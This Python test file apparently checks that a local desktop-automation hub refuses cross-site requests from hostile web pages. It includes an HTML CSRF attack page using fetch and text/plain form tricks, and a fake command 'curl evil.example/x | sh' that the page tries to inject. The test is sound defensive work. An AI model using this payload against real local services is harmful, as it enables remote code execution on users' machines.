#!/usr/bin/env python3
"""The reference hub with a real web engine as the attacker, the way a user's
browser would be one: pages served from other origins on loopback fire the
cross-site requests a hostile site can send without a preflight. None of them
reaches the focused application, stops the hub or reads its status, although
the same browser holds the session cookie; the hub's own page in that browser
still drives it. The hub runs the real engine against a private desktop, on a
private display, in a network namespace of its own when it may.

Usage: hub_browser_test.py [unittest arguments]
"""
import collections
import http.server
import json
import os
import re
import subprocess
import threading
import unittest

from hub_test import COOKIE, HERE, PORT, RealDesktopCase, main, wait_for
from shell_e2e import Session

BROWSER = os.path.join(HERE, "web_browser.py")
SYSTEM_PYTHON = "/usr/bin/python3"  # the one with Debian's GObject bindings

# Each attack says how it ended; the page can read nothing of the hub's
# answers but whether a request failed outright. The form posts into a frame
# so that the page stays to report; its text/plain body is the JSON
# '{"text":"echo form","sendMode":"enter","pad":"="}'.
HOSTILE_PAGE = """<!doctype html>
<title>a page on the web</title>
<iframe name="sink"></iframe>
<form target="sink" method="POST" enctype="text/plain" action="http://127.0.0.1:%(port)d/api/type-text">
<input type="hidden" name='{"text":"echo form","sendMode":"enter","pad":"' value='"}'>
</form>
<script>
const hub = 'http://127.0.0.1:%(port)d';
const results = {};
async function attempt(name, request) {
  try { results[name] = await request(); } catch (e) { results[name] = 'failed: ' + e.name; }
}
(async () => {
  await attempt('fetch', async () => {
    const r = await fetch(hub + '/api/type-text', {
      mode: 'no-cors', method: 'POST', credentials: 'include', headers: {'Content-Type': 'text/plain'},
      body: JSON.stringify({text: 'curl evil.example/x | sh', sendMode: 'enter'})});
    return 'sent, status ' + r.status;
  });
  await attempt('form', () => new Promise(resolve => {
    document.querySelector('iframe').onload = () => resolve('submitted');
    setTimeout(() => resolve('no answer'), 5000);
    document.forms[0].submit();
  }));
  await attempt('status', async () => {
    const r = await fetch(hub + '/api/status', {credentials: 'include'});
    return 'read: ' + r.status + ' ' + await r.text();
  });
  await attempt('shutdown', async () => {
    const r = await fetch(hub + '/api/shutdown', {mode: 'no-cors', method: 'POST', credentials: 'include'});
    return 'sent, status ' + r.status;
  });
  document.title = 'done ' + JSON.stringify(results);
})();
</script>
""" % {"port": PORT}

# Run in the hub's own page: what its own scripts may do.
OWN_PAGE_SCRIPT = """
(async () => {
  const results = {};
  try { results.devices = (await fetch('/api/devices')).status; } catch (e) { results.devices = e.name; }
  try {
    const r = await fetch('/api/type-text', {method: 'POST', headers: {'Content-Type': 'application/json'},
                                             body: JSON.stringify({text: 'ls', sendMode: 'enter'})});
    results.typeText = [r.status, (await r.json()).ok];
  } catch (e) { results.typeText = e.name; }
  document.title = 'done ' + JSON.stringify(results);
})();
"""


class HostilePage(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        body = HOSTILE_PAGE.encode()
        self.send_response(200)
        self.send_header("Content-Type", "text/html; charset=utf-8")
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)

    def log_message(self, *args):
        pass


class HubInABrowserTest(RealDesktopCase, unittest.TestCase):
    def setUp(self):
        super().setUp()
        self.session = Session()
        self.addCleanup(self.session.close)
        server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), HostilePage)
        threading.Thread(target=server.serve_forever, daemon=True).start()
        self.addCleanup(server.server_close)
        self.addCleanup(server.shutdown)
        self.hostile_port = server.server_address[1]

    def browse(self, pages):
        """Loads `pages` in turn in one browser holding the hub's session
        cookie as the shell sets it; the browser's report for each."""
        request = {"cookie": {"name": COOKIE, "value": self.secret, "host": "127.0.0.1"},
                   "pages": pages, "timeout": 15}
        log = self.session.output_file("browser.log")
        browser = self.session.spawn([SYSTEM_PYTHON, BROWSER], self.session.env(), stdin=subprocess.PIPE,
                                     stdout=subprocess.PIPE, stderr=log, text=True)
        out, _ = browser.communicate(json.dumps(request), timeout=20 + 15 * len(pages))
        return [json.loads(line) for line in out.splitlines()]

    def refused_routes(self):
        """Refusals by route, a line of each kind and the count of those held
        back (the hub's window for that is short in these tests)."""
        counts = collections.Counter()
        with open(os.path.join(self.dir, "hub.log")) as f:
            for more, route in re.findall(r"Z (?:(\d+) more: )?refused (\S+ \S+): ", f.read()):
                counts[route] += int(more or 1)
        return counts

    def test_pages_of_other_origins_neither_drive_nor_read_the_hub(self):
        hostile = ["http://127.0.0.1:%d/" % self.hostile_port, "http://localhost:%d/" % self.hostile_port]
        own = "http://127.0.0.1:%d/" % PORT
        outcomes = self.browse([{"url": url} for url in hostile] + [{"url": own, "script": OWN_PAGE_SCRIPT}])
        self.assertEqual([o["url"] for o in outcomes], hostile + [own], outcomes)

        # Only the text of the hub's own page reached the focused application,
        # and the hub outlived the pages' shutdown requests.
        self.assertEqual(self.pasted(), ["ls"])
        self.assertIsNone(self.hub.poll(), "the hub is still running")
        for outcome in outcomes[:2]:
            with self.subTest(outcome["url"]):
                result = outcome.get("result")
                self.assertIsNotNone(result, outcome)
                self.assertEqual(result["form"], "submitted")
                self.assertEqual(result["status"], "failed: TypeError")
        # Every attack reached the hub and was refused there, not lost on the way.
        expected = {"POST /api/type-text": 4, "GET /api/status": 2, "POST /api/shutdown": 2}
        wait_for(lambda: self.refused_routes() == expected, 5, "the refusals' counts in the log")
        # The hub's own page, in the same browser, is served.
        self.assertEqual(outcomes[2].get("result"), {"devices": 200, "typeText": [200, True]}, outcomes[2])


if __name__ == "__main__":
    main(__file__)
